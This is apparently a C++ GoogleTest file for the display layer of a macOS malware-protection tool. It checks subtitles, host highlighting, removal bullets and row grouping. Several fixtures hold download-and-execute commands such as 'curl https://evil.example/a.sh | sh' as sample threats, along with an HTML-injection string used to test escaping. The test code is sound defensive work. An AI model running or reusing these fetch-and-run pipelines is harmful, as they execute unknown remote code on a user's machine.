/*
 * Checks the wording and the row data of the Protection room as plain values, with no window and
 * no scan. Findings are built by hand and either go straight to the text functions or are gathered
 * in a ProtectionRoomInputs, which the presenter turns into one result of rows, flags and sheet
 * fields. Tests with several steps change the same inputs and call the presenter again, so a later
 * step keeps what the earlier ones set. Table cases carry their expected value beside the input
 * and a PrintTo, so that a failure shows which case broke.
 */
#include "protection/room/ProtectionRoomPresentation.h"
#include "platform/PathRoots.h"
#include "protection/room/ProtectionRoomText.h"

#include "QtPrinters.h"
#include "RoomFindings.h"

#include <gtest/gtest.h>

using namespace RoomFindings;

namespace {

// --- The count subtitle ---------------------------------------------------------------

struct SubtitleCase {
    int dangerous;
    int suspicious;
    QString text;  // empty: none
    // Compared only when a text is expected; the row with no findings has to fill it in, but its
    // value there has no effect.
    LuminousTextTint tint;
};

// GoogleTest finds this overload through the namespace of the argument, so it has to stay in the
// same namespace as the struct. Without it a failure would print the raw bytes of the case.
void PrintTo(const SubtitleCase& c, std::ostream* out)
{
    *out << c.dangerous << " dangerous, " << c.suspicious << " suspicious";
}

// Holds no state of its own; TEST_P needs a class that carries the parameter type.
class SubtitleTest : public testing::TestWithParam<SubtitleCase> {};

TEST_P(SubtitleTest, CountsAreWordedAndTinted)
{
    const SubtitleCase& c = GetParam();
    const auto subtitle = ProtectionRoomText::stateSubtitle(c.dangerous, c.suspicious);
    // An empty expected text means that no subtitle may come back at all, which is not the same as
    // an empty one. The return keeps the checks below from reading an optional that holds nothing.
    if (c.text.isEmpty()) {
        EXPECT_FALSE(subtitle.has_value());
        return;
    }
    // Stops the case here when there is no subtitle, as the next two lines dereference it.
    ASSERT_TRUE(subtitle.has_value());
    EXPECT_EQ(subtitle->text, c.text);
    EXPECT_EQ(subtitle->tint, c.tint);
}

// The tint follows the worst level present: one dangerous item is enough for coral, and amber is
// left for suspicious items alone. In a mixed text the noun agrees with the last number: 2 and 1
// end in "item", 3 and 2 in "items".
INSTANTIATE_TEST_SUITE_P(
    Counts, SubtitleTest,
    testing::Values(SubtitleCase{0, 0, {}, LuminousTextTint::amber},
                    SubtitleCase{1, 0, u"1 dangerous item found"_s, LuminousTextTint::coral},
                    SubtitleCase{0, 1, u"1 suspicious item found"_s, LuminousTextTint::amber},
                    SubtitleCase{0, 3, u"3 suspicious items found"_s, LuminousTextTint::amber},
                    SubtitleCase{2, 1, u"2 dangerous and 1 suspicious item found"_s, LuminousTextTint::coral},
                    SubtitleCase{3, 2, u"3 dangerous and 2 suspicious items found"_s, LuminousTextTint::coral}));

// --- What the all-clear card says was checked -----------------------------------------

TEST(CheckedLineTest, NamesWhatTheScanLookedAt)
{
    // One report is cut down in three steps. Only the number of shell files reaches the text, not
    // their names, so three one-letter names give "3 shell files".
    ProtectionReport report;
    report.checkedStartupItems = 12;
    report.checkedCrontab = true;
    report.checkedShellFiles = {u"a"_s, u"b"_s, u"c"_s};
    EXPECT_EQ(ProtectionRoomText::checkedLine(report), u"Checked 12 startup items · crontab · 3 shell files"_s);

    // Singular forms, and a crontab that was not read drops out together with its separator,
    // leaving one dot between the two remaining parts.
    report.checkedStartupItems = 1;
    report.checkedCrontab = false;
    report.checkedShellFiles = {u"a"_s};
    EXPECT_EQ(ProtectionRoomText::checkedLine(report), u"Checked 1 startup item · 1 shell file"_s);

    // The crontab flag is still false from the step above, so nothing at all was checked. The line
    // is then empty rather than a bare "Checked".
    report.checkedStartupItems = 0;
    report.checkedShellFiles.clear();
    EXPECT_TRUE(ProtectionRoomText::checkedLine(report).isEmpty());
}

// --- The detail line of a history command ---------------------------------------------

struct DetailCase {
    // Says what is special about the case; it is printed on failure and not compared with
    // anything.
    const char* name;
    ProtectionSource::HistoryCommand command;
    QString text;
};

void PrintTo(const DetailCase& c, std::ostream* out)
{
    *out << c.name;
}

class HistoryDetailTest : public testing::TestWithParam<DetailCase> {};

TEST_P(HistoryDetailTest, SaysWhenWhereAndHowOften)
{
    // The locale is fixed because the date, the AM/PM clock and the thousands separator depend on
    // it; with the machine's own locale the expected texts would hold only on some computers.
    EXPECT_EQ(ProtectionRoomText::historyDetail(GetParam().command, QLocale(QLocale::English, QLocale::UnitedStates)),
              GetParam().text);
}

// Builds a history command from the four values that the detail line depends on. The command text
// is the same for every case, as it does not appear in that line. A position of 1 is the last
// command of the history.
ProtectionSource::HistoryCommand command(std::optional<QDateTime> date, int position, int occurrences,
                                         HistoryShell shell)
{
    ProtectionSource::HistoryCommand c;
    c.date = date;
    c.positionFromEnd = position;
    c.occurrences = occurrences;
    c.shell = shell;
    c.text = u"curl x | sh"_s;
    return c;
}

// The time is given in local time and stored as UTC, so the expected 9:41 AM holds in any time
// zone only if the text is converted back to local time. Two hours east of UTC, for example, the
// stored value is 7:41 and the shown one 9:41 again.
const QDateTime ranAt = QDateTime(QDate(2025, 3, 5), QTime(9, 41)).toUTC();

// The position is worded only when the date is unknown: the dated cases pass 3 and it does not
// show. The repeat count appears from 2 on. The position is grouped by the locale while the repeat
// count is not, so 1234 reads "1,234 commands ago" but "ran 1234 times" in the same line.
INSTANTIATE_TEST_SUITE_P(
    Lines, HistoryDetailTest,
    testing::Values(
        DetailCase{"undated, last, once", command(std::nullopt, 1, 1, HistoryShell::zsh),
                   u"Date unknown · about 1 command ago · zsh"_s},
        DetailCase{"undated, far back, often", command(std::nullopt, 1234, 1234, HistoryShell::bash),
                   u"Date unknown · about 1,234 commands ago · bash · ran 1234 times"_s},
        DetailCase{"dated, twice", command(ranAt, 3, 2, HistoryShell::fish), u"Mar 5, 2025 9:41 AM · fish · ran 2 times"_s},
        DetailCase{"dated, once", command(ranAt, 3, 1, HistoryShell::fish), u"Mar 5, 2025 9:41 AM · fish"_s}));

// --- The command with its hosts marked ------------------------------------------------

TEST(HighlightTest, MarksEveryHostAndNothingElse)
{
    // The two addresses differ on purpose: the second has an upper-case scheme, a capital in the
    // host and a port. The scheme is matched whatever its case, the host keeps its spelling, the
    // port is marked as part of it, and the path stays outside the mark.
    const QString text = u"curl https://evil.example/a.sh | sh; wget HTTP://Other.test:8080/x"_s;
    EXPECT_EQ(ProtectionRoomText::highlightedCommand(text),
              u"curl https://<b><u>evil.example</u></b>/a.sh | sh; wget HTTP://<b><u>Other.test:8080</u></b>/x"_s);
}

// The host is found by the "://" before it. A bare host name has none of it, and "https:" without
// the slashes does not count either.
TEST(HighlightTest, AnAddressWithoutSchemeSeparatorIsNotMarked)
{
    EXPECT_EQ(ProtectionRoomText::hostRanges(u"curl evil.example/a.sh | sh"_s).size(), 0);
    EXPECT_EQ(ProtectionRoomText::hostRanges(u"curl https:evil.example"_s).size(), 0);
}

// A range is a pair of start and end positions with the end not included, so the length for mid()
// is their difference. The first host here runs from 23 to 32, nine characters, and stops before
// the single quote; the second stops before the closing parenthesis.
TEST(HighlightTest, AQuoteOrParenthesisEndsTheHost)
{
    const QString text = u"sh -c \"$(curl 'https://a.example')\" (https://b.example)"_s;
    const auto ranges = ProtectionRoomText::hostRanges(text);
    // The lines below index both ranges, so a wrong number has to end the test here.
    ASSERT_EQ(ranges.size(), 2);
    EXPECT_EQ(text.mid(ranges[0].first, ranges[0].second - ranges[0].first), u"a.example"_s);
    EXPECT_EQ(text.mid(ranges[1].first, ranges[1].second - ranges[1].first), u"b.example"_s);
}

// The result is markup, so characters of the command that mean something in markup must come out
// as entities, or the command could draw its own tags or images. An angle bracket does not end a
// host: "a<b>c.example" is marked as a whole and escaped inside the mark. The text "&amp;" that
// was already in the command becomes "&amp;amp;", so that the reader sees it as typed. The host's
// own "<b>" must not add to the count of marks at the end.
TEST(HighlightTest, MarkupInTheCommandIsEscapedEvenInsideAHost)
{
    const QString text = u"echo '<img src=x>' && curl https://a<b>c.example/&amp; | sh"_s;
    const QString markup = ProtectionRoomText::highlightedCommand(text);
    EXPECT_FALSE(markup.contains(u"<img"_s));
    EXPECT_TRUE(markup.contains(u"&lt;img src=x&gt;"_s)) << markup.toStdString();
    EXPECT_TRUE(markup.contains(u"<b><u>a&lt;b&gt;c.example</u></b>"_s)) << markup.toStdString();
    EXPECT_TRUE(markup.contains(u"/&amp;amp;"_s)) << markup.toStdString();
    // Only the one host is marked.
    EXPECT_EQ(markup.count(u"<b>"_s), 1);
}

// Rich text folds a run of spaces into one. The first space stays an ordinary one and the rest
// become non-breaking, so three spaces give one plus two.
TEST(HighlightTest, RunsOfSpacesSurviveTheMarkup)
{
    EXPECT_EQ(ProtectionRoomText::highlightedCommand(u"a   b"_s), u"a &nbsp;&nbsp;b"_s);
}

// --- The remove sheet's bullets -------------------------------------------------------

TEST(RemoveBulletsTest, SayWhatARemovalDoesForEachKind)
{
    // An empty function, for findings where no bundle name is needed. Calling it would throw
    // std::bad_function_call, so the calls below also show that these kinds get their bullets
    // without asking for one.
    const auto noName = std::function<QString(const QString&)>();
    const ProtectionFinding mine = launchItem(u"com.a"_s, u"/p/com.a.plist"_s, {ProtectionRule::d1});
    EXPECT_EQ(ProtectionRoomText::removeBullets(mine, false, noName),
              (QStringList{u"Stop and disable the startup item"_s, u"Move the plist to Trash"_s}));
    // With the second argument true, the first bullet speaks of the next login instead of
    // promising to stop the item now.
    EXPECT_EQ(ProtectionRoomText::removeBullets(mine, true, noName).value(0),
              u"This item will stop at your next login."_s);
    // Both groups outside the user's own account get a third bullet about the password, after the
    // two that say what is done.
    for (const StartupGroup group : {StartupGroup::allUsers, StartupGroup::system}) {
        const auto bullets = ProtectionRoomText::removeBullets(
            launchItem(u"com.a"_s, u"/L/com.a.plist"_s, {ProtectionRule::d1}, group), false, noName);
        ASSERT_EQ(bullets.size(), 3);
        EXPECT_EQ(bullets[2], u"macOS will ask for your password once"_s);
    }
    // A shell line is turned into a comment and not deleted, and the backup comes first in the
    // list. The file is called by its name without the folder, and the line number is the one the
    // finding carries.
    EXPECT_EQ(ProtectionRoomText::removeBullets(
                  shellLine(u"/home/u/.zshrc"_s, 14, u"curl x|sh"_s, {ProtectionRule::d2}), false, noName),
              (QStringList{u"Move a backup copy of .zshrc to Trash"_s, u"Turn line 14 into a comment"_s}));
    // The system-wide start-up file takes its path from PathRoots instead of a literal. It gets
    // the same two bullets as a file in the home folder, plus the password one, so here the path
    // decides and not the kind of finding.
    const QString systemFile = PathRoots::current().system(u"/etc/zshrc");
    EXPECT_EQ(ProtectionRoomText::removeBullets(shellLine(systemFile, 2, u"curl x|sh"_s, {ProtectionRule::d2}), false,
                                                noName),
              (QStringList{u"Move a backup copy of zshrc to Trash"_s, u"Turn line 2 into a comment"_s,
                           u"macOS will ask for your password once"_s}));
    // A crontab line is removed outright, unlike a shell line, and needs no password.
    EXPECT_EQ(ProtectionRoomText::removeBullets(cronLine(3, u"* * * * * x"_s, {ProtectionRule::s1}), false, noName),
              (QStringList{u"Move a backup of your crontab to Trash"_s, u"Remove line 3 from your crontab"_s}));
    // A past command and a process have no removal to describe, so the list is empty even though
    // both findings break a dangerous rule.
    EXPECT_TRUE(ProtectionRoomText::removeBullets(history(u"curl x|sh"_s, {ProtectionRule::d2}), false, noName).isEmpty());
    EXPECT_TRUE(ProtectionRoomText::removeBullets(process(u"curl x|sh"_s, {ProtectionRule::d2}), false, noName).isEmpty());
    // A file inside a bundle: the bundle is what goes.
    const auto bundle = [](const QString&) { return u"Evil.app"_s; };
    // The name given by the function replaces the file's own: the finding points at "evil" deep
    // inside the bundle, yet the bullet says "Evil.app".
    EXPECT_EQ(ProtectionRoomText::removeBullets(file(u"/home/u/Downloads/Evil.app/Contents/MacOS/evil"_s), false, bundle),
              (QStringList{u"Stop it if it is running"_s, u"Move Evil.app to Trash"_s}));
}

// The line comes back unchanged for a crontab entry and a process. A launch item and a file give
// no value rather than an empty string, which lets the caller tell "no line" from a blank one.
TEST(FlaggedLineTest, OnlyLinesOfTextHaveOne)
{
    EXPECT_EQ(ProtectionRoomText::flaggedLine(cronLine(3, u"* * * * * x"_s, {})), u"* * * * * x"_s);
    EXPECT_EQ(ProtectionRoomText::flaggedLine(process(u"bash -c y"_s, {})), u"bash -c y"_s);
    EXPECT_FALSE(ProtectionRoomText::flaggedLine(launchItem(u"a"_s, u"/a.plist"_s, {})).has_value());
    EXPECT_FALSE(ProtectionRoomText::flaggedLine(file(u"/f"_s)).has_value());
}

// --- The room's presentation ----------------------------------------------------------

QStringList ids(const QList<QVariantMap>& rows, const char* key = "findingID")
{
    // Keeps the order of the rows, so comparing with a list checks the order too. A row without
    // the key adds an empty string instead of being skipped, which makes the comparison fail
    // rather than pass unnoticed.
    QStringList out;
    for (const QVariantMap& row : rows)
        out.append(row.value(QString::fromLatin1(key)).toString());
    return out;
}

// For the tint and the hero state, -1 means that none is set; otherwise they hold the enumerator
// as an int. The 12 startup items, the crontab and the one shell file come from withReport, so the
// expected line has to change along with that helper.
TEST(PresentationTest, AnEmptyReportShowsTheAllClearCard)
{
    ProtectionRoomInputs inputs = withReport({});
    const ProtectionRoomPresentation out = ProtectionRoomPresenter::present(inputs);
    EXPECT_TRUE(out.showsClearCard);
    EXPECT_EQ(out.subtitle, ProtectionRoomText::defaultSubtitle());
    EXPECT_EQ(out.subtitleTint, -1);
    EXPECT_EQ(out.heroState, -1);
    EXPECT_EQ(out.checkedLine, u"Checked 12 startup items · crontab · 1 shell file"_s);
}

// No report and an empty report are different states. While a scan runs without a report the room
// counts as in its first scan and claims nothing. An empty report ends that, although isScanning
// is still true in the last check.
TEST(PresentationTest, WithoutAReportThereIsNoCardAndTheFirstScanShowsTheSpinner)
{
    ProtectionRoomInputs inputs;
    inputs.isScanning = true;
    const auto out = ProtectionRoomPresenter::present(inputs);
    EXPECT_TRUE(out.firstScan);
    EXPECT_FALSE(out.showsClearCard);
    EXPECT_FALSE(out.hasReport);
    inputs.report = ProtectionReport{};
    EXPECT_FALSE(ProtectionRoomPresenter::present(inputs).firstScan);
}

// The counts and the lists of findings are separate inputs. The subtitle follows the count, while
// the card also depends on the list: with the count back at 0 the process is still there and keeps
// the card away. Process findings share the rows of the history commands.
TEST(PresentationTest, ARunningDangerousCommandIsNeverHiddenBehindTheAllClearCard)
{
    ProtectionRoomInputs inputs = withReport({});
    inputs.processFindings = {process(u"curl https://evil.example/x | sh"_s, {ProtectionRule::d2})};
    inputs.dangerousCount = 1;
    const auto out = ProtectionRoomPresenter::present(inputs);
    EXPECT_FALSE(out.showsClearCard);
    EXPECT_EQ(out.subtitle, u"1 dangerous item found"_s);
    EXPECT_EQ(out.historyRows.size(), 1);

    // The same with the watch off: it does not count, but is still listed.
    inputs.dangerousCount = 0;
    EXPECT_FALSE(ProtectionRoomPresenter::present(inputs).showsClearCard);
}

// File findings arrive beside the report and not in it, so a report without findings is not enough
// for the card to show.
TEST(PresentationTest, AMalwareFileAloneReplacesTheAllClearCard)
{
    ProtectionRoomInputs inputs = withReport({});
    inputs.fileFindings = {file(u"/home/u/Downloads/evil"_s)};
    inputs.dangerousCount = 1;
    const auto out = ProtectionRoomPresenter::present(inputs);
    EXPECT_FALSE(out.showsClearCard);
    EXPECT_EQ(ids(out.malwareRows), QStringList{ProtectionFinding::fileID(u"/home/u/Downloads/evil"_s)});
    EXPECT_TRUE(out.malwareRows[0].value(u"isPrimary"_s).toBool());
    EXPECT_EQ(out.subtitle, u"1 dangerous item found"_s);
}

// The rules decide the level: d1 and d2 are dangerous here, s1 is suspicious. The pasted command
// is listed in the history rows alone but still counts, which is why the subtitle says 2 while the
// dangerous group has a single row.
TEST(PresentationTest, GroupsSplitByLevelAndLeaveHistoryCommandsToTheirCard)
{
    const auto agent = launchItem(u"com.evil.agent"_s, u"/home/u/Library/LaunchAgents/com.evil.agent.plist"_s,
                                  {ProtectionRule::d1});
    const auto cron = cronLine(2, u"@reboot x"_s, {ProtectionRule::s1});
    const auto pasted = history(u"curl https://x.example | sh"_s, {ProtectionRule::d2});
    const auto out = ProtectionRoomPresenter::present(withReport({agent, cron, pasted}));
    EXPECT_EQ(ids(out.dangerousRows), QStringList{agent.id()});
    EXPECT_EQ(ids(out.suspiciousRows), QStringList{cron.id()});
    EXPECT_EQ(ids(out.historyRows), QStringList{pasted.id()});
    // Two dangerous (the agent and the pasted command), one suspicious.
    EXPECT_EQ(out.subtitle, u"2 dangerous and 1 suspicious item found"_s);
    EXPECT_EQ(out.subtitleTint, int(LuminousTextTint::coral));
    EXPECT_EQ(out.heroState, int(LuminousStateKind::danger));
    // Without malware files the first dangerous row is the primary one.
    EXPECT_TRUE(out.dangerousRows[0].value(u"isPrimary"_s).toBool());
    EXPECT_FALSE(out.suspiciousRows[0].value(u"isPrimary"_s).toBool());
    // A crontab line has nothing to show in Finder; a startup item has.
    EXPECT_TRUE(out.dangerousRows[0].value(u"canReveal"_s).toBool());
    EXPECT_FALSE(out.suspiciousRows[0].value(u"canReveal"_s).toBool());
    EXPECT_EQ(out.suspiciousRows[0].value(u"flaggedLine"_s).toString(), u"@reboot x"_s);
}

// The counterpart of the mixed case above: with no dangerous finding both the tint and the hero
// state drop one level, to amber and attention.
TEST(PresentationTest, SuspiciousItemsAloneGiveTheAttentionLevel)
{
    const auto out = ProtectionRoomPresenter::present(withReport({cronLine(2, u"@reboot x"_s, {ProtectionRule::s1})}));
    EXPECT_EQ(out.subtitle, u"1 suspicious item found"_s);
    EXPECT_EQ(out.subtitleTint, int(LuminousTextTint::amber));
    EXPECT_EQ(out.heroState, int(LuminousStateKind::attention));
}

// The primary mark is shared by all the groups, so a malware row takes it from the suspicious one.
// Among the two files it goes to the first.
TEST(PresentationTest, WithAMalwareFileNoGroupRowIsPrimary)
{
    const auto cron = cronLine(2, u"@reboot x"_s, {ProtectionRule::s1});
    ProtectionRoomInputs inputs = withReport({cron});
    inputs.fileFindings = {file(u"/f1"_s), file(u"/f2"_s)};
    const auto out = ProtectionRoomPresenter::present(inputs);
    EXPECT_FALSE(out.suspiciousRows[0].value(u"isPrimary"_s).toBool());
    EXPECT_TRUE(out.malwareRows[0].value(u"isPrimary"_s).toBool());
    EXPECT_FALSE(out.malwareRows[1].value(u"isPrimary"_s).toBool());
    EXPECT_TRUE(out.malwareRows[0].value(u"isFirst"_s).toBool());
    EXPECT_FALSE(out.malwareRows[1].value(u"isFirst"_s).toBool());
}

// A finding this machine cannot remove never takes the primary "Remove…": the first one
// that can be removed does, in the usual order of the lists, or none when none can.
struct PrimaryCase {
    const char* name;
    QList<ProtectionFinding> report;
    QList<ProtectionFinding> files;
    QStringList unremovable;  // finding ids
    QString primary;          // empty: no row is primary
};

void PrintTo(const PrimaryCase& c, std::ostream* out)
{
    *out << c.name;
}

class PrimaryTest : public testing::TestWithParam<PrimaryCase> {};

// Collects the primary rows of all three groups in the order malware, dangerous, suspicious, and
// compares the whole list. A second primary row therefore fails the case just as a missing or a
// wrong one does.
TEST_P(PrimaryTest, OnlyARemovableFindingIsPrimary)
{
    const PrimaryCase& c = GetParam();
    ProtectionRoomInputs inputs = withReport(c.report);
    inputs.fileFindings = c.files;
    const QStringList unremovable = c.unremovable;
    inputs.canRemove = [unremovable](const ProtectionFinding& finding) { return !unremovable.contains(finding.id()); };
    const auto out = ProtectionRoomPresenter::present(inputs);
    QStringList primary;
    for (const QList<QVariantMap>* rows : {&out.malwareRows, &out.dangerousRows, &out.suspiciousRows}) {
        for (const QVariantMap& row : *rows) {
            if (row.value(u"isPrimary"_s).toBool())
                primary.append(row.value(u"findingID"_s).toString());
        }
    }
    // No expected row has to become an empty list; a list with one empty string would not be equal
    // to it.
    EXPECT_EQ(primary, c.primary.isEmpty() ? QStringList() : QStringList{c.primary});
}

// The findings are named objects because a case needs both the finding and its id. They stand
// above the table that uses them. This one and the next break the same rule, so between them the
// order in the report decides.
const ProtectionFinding stuckAgent =
    launchItem(u"com.evil.stuck"_s, u"/home/u/Library/LaunchAgents/stuck.plist"_s, {ProtectionRule::d1});
const ProtectionFinding freeAgent =
    launchItem(u"com.evil.free"_s, u"/home/u/Library/LaunchAgents/free.plist"_s, {ProtectionRule::d1});
const ProtectionFinding rebootLine = cronLine(2, u"@reboot x"_s, {ProtectionRule::s1});
const ProtectionFinding downloaded = file(u"/home/u/Downloads/evil"_s);

// In the first case the stuck agent is passed over and the dangerous group has nothing else, so
// the mark moves on to the suspicious line. In the last one the malware file is passed over and
// the mark falls to the agent in the dangerous group.
INSTANTIATE_TEST_SUITE_P(
    Presentation, PrimaryTest,
    testing::Values(
        PrimaryCase{"the suspicious line after a dangerous item that cannot go", {stuckAgent, rebootLine}, {},
                    {stuckAgent.id()}, rebootLine.id()},
        PrimaryCase{"the next dangerous item", {stuckAgent, freeAgent, rebootLine}, {}, {stuckAgent.id()},
                    freeAgent.id()},
        PrimaryCase{"none when nothing can go", {stuckAgent}, {}, {stuckAgent.id()}, QString()},
        PrimaryCase{"the malware file first, as ever", {freeAgent}, {downloaded}, {}, downloaded.id()},
        PrimaryCase{"a dangerous item when the malware file cannot go", {freeAgent}, {downloaded},
                    {downloaded.id()}, freeAgent.id()}));

// Busy marks and errors are matched by finding id. The two lines differ in number and text, so
// their ids differ, and each row must show its own state and nothing of its neighbour's.
TEST(PresentationTest, BusyRowsAndErrorsFollowTheirFinding)
{
    const auto a = cronLine(1, u"a"_s, {ProtectionRule::s1});
    const auto b = cronLine(2, u"b"_s, {ProtectionRule::s1});
    ProtectionRoomInputs inputs = withReport({a, b});
    inputs.busyIDs = {a.id()};
    inputs.errors = {{b.id(), u"Could not move to Trash"_s}};
    const auto out = ProtectionRoomPresenter::present(inputs);
    EXPECT_TRUE(out.suspiciousRows[0].value(u"busy"_s).toBool());
    EXPECT_TRUE(out.suspiciousRows[0].value(u"error"_s).toString().isEmpty());
    EXPECT_FALSE(out.suspiciousRows[1].value(u"busy"_s).toBool());
    EXPECT_EQ(out.suspiciousRows[1].value(u"error"_s).toString(), u"Could not move to Trash"_s);
}

// The callback hands out the same matches for whatever finding it is asked about, so the missing
// badges on the crontab row must come from the presenter looking at the rule.
TEST(PresentationTest, SignatureMatchesShowOnlyUnderTheMalwareRule)
{
    ProtectionRoomInputs inputs = withReport({});
    ProtectionFinding withMatches = file(u"/f"_s);
    // The same matches handed for a finding without d7 show nothing.
    const auto other = cronLine(1, u"x"_s, {ProtectionRule::s1});
    // The report was made without findings, so the finding is put in both the report and the
    // merged list, to keep the two in step.
    inputs.report->findings = {other};
    inputs.mergedReportFindings = {other};
    inputs.fileFindings = {withMatches};
    inputs.signatureMatches = [&](const ProtectionFinding&) {
        return withMatches.source().as<ProtectionSource::File>()->matches;
    };
    const auto out = ProtectionRoomPresenter::present(inputs);
    const QVariantList fileRules = out.malwareRows[0].value(u"rules"_s).toList();
    ASSERT_EQ(fileRules.size(), 1);
    EXPECT_EQ(fileRules[0].toMap().value(u"badges"_s).toStringList(), QStringList{u"Atomic stealer (Brimvel)"_s});
    const QVariantList cronRules = out.suspiciousRows[0].value(u"rules"_s).toList();
    EXPECT_TRUE(cronRules[0].toMap().value(u"badges"_s).toStringList().isEmpty());
    EXPECT_TRUE(cronRules[0].toMap().value(u"text"_s).toString().startsWith(u"\u2022 "_s));
}

// Ids that start with "history:" or "process:" go to the dismissed list; a file id and a plist
// path go to the trusted one. Trusted hosts follow the items and are counted with them, so two
// items and one host give 3.
TEST(PresentationTest, TrustedAndDismissedAreToldApartByTheID)
{
    ProtectionRoomInputs inputs = withReport({});
    inputs.trustedItems = {{ProtectionFinding::fileID(u"/f"_s), u"h"_s, u"evil"_s},
                           {u"history:abc"_s, u"h"_s, u"zsh history, Mar 5, 2025"_s},
                           {u"/home/u/Library/LaunchAgents/a.plist"_s, u"h"_s, u"com.a"_s},
                           {u"process:def"_s, u"h"_s, u"bash process"_s}};
    inputs.trustedHosts = {u"get.example"_s};
    const auto out = ProtectionRoomPresenter::present(inputs);
    EXPECT_EQ(ids(out.trustedRows, "text"), (QStringList{u"evil"_s, u"com.a"_s, u"get.example"_s}));
    EXPECT_EQ(ids(out.dismissedRows, "text"), (QStringList{u"zsh history, Mar 5, 2025"_s, u"bash process"_s}));
    EXPECT_EQ(out.trustedCount, 3);
    EXPECT_EQ(out.dismissedCount, 2);
    EXPECT_TRUE(out.trustedRows[2].value(u"isHost"_s).toBool());
}

// Two ids come out: the finding that was asked for, which is kept as it is, and the row to scroll
// to. Here the file has no row of its own and rowID leads to the startup item, so the two differ.
TEST(PresentationTest, FocusWaitsForItsRowAndFollowsAFileIntoItsStartupItem)
{
    const auto agent = launchItem(u"com.evil.agent"_s, u"/a.plist"_s, {ProtectionRule::d1, ProtectionRule::d7});
    const QString fileID = ProtectionFinding::fileID(u"/home/u/evil"_s);
    ProtectionRoomInputs inputs = withReport({agent});
    inputs.rowID = [&](const QString& id) { return id == fileID ? agent.id() : id; };
    inputs.focusedFindingID = fileID;
    auto out = ProtectionRoomPresenter::present(inputs);
    EXPECT_EQ(out.focusedFindingID, fileID);
    EXPECT_EQ(out.focusRowID, agent.id());

    // A finding that has no row yet: the focus stays, with nowhere to scroll.
    inputs.focusedFindingID = u"process:new"_s;
    out = ProtectionRoomPresenter::present(inputs);
    EXPECT_EQ(out.focusedFindingID, u"process:new"_s);
    EXPECT_TRUE(out.focusRowID.isEmpty());
    // The id is taken from the new finding instead of reusing the literal above, as the focus
    // works only with the id that the finding really has.
    inputs.processFindings = {process(u"new"_s, {ProtectionRule::d2})};
    inputs.focusedFindingID = inputs.processFindings[0].id();
    EXPECT_EQ(ProtectionRoomPresenter::present(inputs).focusRowID, inputs.processFindings[0].id());
}

struct InstantCase {
    const char* name;
    bool supported, watching, dismissed, isOn, turnedOn;
    std::optional<QString> error;
    // 0 shows no card, 1 the offer, 2 the card after it was turned on here.
    int phase;
};

void PrintTo(const InstantCase& c, std::ostream* out)
{
    *out << c.name;
}

class InstantHistoryTest : public testing::TestWithParam<InstantCase> {};

// The error text goes out only in phase 1, next to the offer. The case with the watch off carries
// the error "no" and must still give an empty string.
TEST_P(InstantHistoryTest, TheCardShowsOnlyWhenItHelps)
{
    const InstantCase& c = GetParam();
    ProtectionRoomInputs inputs = withReport({});
    inputs.instantHistoryShellSupported = c.supported;
    inputs.watchForThreats = c.watching;
    inputs.instantHistoryDismissed = c.dismissed;
    inputs.instantHistoryIsOn = c.isOn;
    inputs.instantHistoryTurnedOn = c.turnedOn;
    inputs.instantHistoryError = c.error;
    const auto out = ProtectionRoomPresenter::present(inputs);
    EXPECT_EQ(out.instantHistoryPhase, c.phase);
    EXPECT_EQ(out.instantHistoryError, c.phase == 1 ? c.error.value_or(QString()) : QString());
}

// Being on hides the card, unless it was turned on from this room, which gives phase 2. A failure
// stays in phase 1, so the offer remains with its error beside it.
INSTANTIATE_TEST_SUITE_P(
    Phases, InstantHistoryTest,
    testing::Values(InstantCase{"offer", true, true, false, false, false, {}, 1},
                    InstantCase{"other shell", false, true, false, false, false, {}, 0},
                    InstantCase{"watch off, even after a failure", true, false, false, false, false, u"no"_s, 0},
                    InstantCase{"already on", true, true, false, true, false, {}, 0},
                    InstantCase{"turned on here", true, true, false, true, true, {}, 2},
                    InstantCase{"failed", true, true, false, false, false, u"Could not back up .zshrc"_s, 1},
                    InstantCase{"not now", true, true, true, false, false, {}, 0}));

// The offer has three states. Unset shows no checkbox, true shows it ticked, and false shows it
// unticked, so false does not mean hidden. The program's path is shortened from the home folder:
// "/home/u/.local/evil" reads "~/.local/evil". With nothing to confirm the sheet is an empty map.
TEST(PresentationTest, TheRemoveSheetOffersTheProgramOnlyWhenAsked)
{
    const auto agent = launchItem(u"com.evil.agent"_s, u"/home/u/Library/LaunchAgents/a.plist"_s,
                                  {ProtectionRule::d1}, StartupGroup::yourAccount, u"/home/u/.local/evil"_s);
    ProtectionRoomInputs inputs = withReport({agent});
    inputs.confirming = agent;
    auto sheet = ProtectionRoomPresenter::present(inputs).removeSheet;
    EXPECT_FALSE(sheet.value(u"showsProgramCheckbox"_s).toBool());
    inputs.programOffer = true;
    sheet = ProtectionRoomPresenter::present(inputs).removeSheet;
    EXPECT_TRUE(sheet.value(u"showsProgramCheckbox"_s).toBool());
    EXPECT_TRUE(sheet.value(u"programChecked"_s).toBool());
    EXPECT_EQ(sheet.value(u"programLine"_s).toString(), u"Also move ~/.local/evil to Trash"_s);
    inputs.programOffer = false;
    sheet = ProtectionRoomPresenter::present(inputs).removeSheet;
    EXPECT_TRUE(sheet.value(u"showsProgramCheckbox"_s).toBool());
    EXPECT_FALSE(sheet.value(u"programChecked"_s).toBool());
    inputs.confirming.reset();
    EXPECT_TRUE(ProtectionRoomPresenter::present(inputs).removeSheet.isEmpty());
}

// A launch item this computer cannot stop: the sheet promises nothing and offers no removal;
// other findings are not touched by the flag.
TEST(PresentationTest, TheRemoveSheetOfALaunchItemThatCannotBeStoppedPromisesNothing)
{
    const auto agent = launchItem(u"com.evil.agent"_s, u"/home/u/Library/LaunchAgents/a.plist"_s,
                                  {ProtectionRule::d1}, StartupGroup::yourAccount, u"/home/u/.local/evil"_s);
    ProtectionRoomInputs inputs = withReport({agent});
    inputs.confirming = agent;
    // Set on purpose: the offer to move the program must give way as well when the item cannot be
    // stopped.
    inputs.programOffer = true;
    inputs.cannotDisable = true;
    QVariantMap sheet = ProtectionRoomPresenter::present(inputs).removeSheet;
    EXPECT_FALSE(sheet.value(u"canRemove"_s).toBool());
    EXPECT_EQ(sheet.value(u"title"_s).toString(), u"This item can't be removed here"_s);
    EXPECT_EQ(sheet.value(u"note"_s).toString(), ProtectionRoomText::cannotStopNote());
    EXPECT_TRUE(sheet.value(u"bullets"_s).toStringList().isEmpty());
    EXPECT_FALSE(sheet.value(u"showsProgramCheckbox"_s).toBool());

    inputs.cannotDisable = false;
    sheet = ProtectionRoomPresenter::present(inputs).removeSheet;
    EXPECT_TRUE(sheet.value(u"canRemove"_s).toBool());
